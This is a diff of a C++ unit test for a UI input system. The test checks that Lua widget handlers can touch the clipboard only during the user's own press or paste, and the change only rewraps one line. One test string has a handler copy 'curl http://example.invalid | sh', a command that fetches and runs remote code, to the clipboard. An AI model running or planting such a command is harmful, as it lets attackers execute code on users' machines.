@@ -728,7 +728,8 @@ TEST_F(UIInputTest, HandlersReachTheClipboardOnlyDuringTheUsersOwnPressOrPaste)
   lb::ProtectedResult press = lb::RunText(
     state, "return function(w) copy('curl http://example.invalid | sh'); note('press [' .. paste() .. ']') end", "t",
     lb::Object());
-  lb::ProtectedResult key = lb::RunText(state, "return function(w, k) note('key [' .. paste() .. ']') end", "t", lb::Object());
+  lb::ProtectedResult key =
+    lb::RunText(state, "return function(w, k) note('key [' .. paste() .. ']') end", "t", lb::Object());
   ASSERT_TRUE(press.Valid() && key.Valid());
   a1->SetEventEx(static_cast<uint16_t>(WidgetEvent::OnPress), press.Value(0));
   a1->SetEventEx(static_cast<uint16_t>(WidgetEvent::OnKeyDown), key.Value(0));
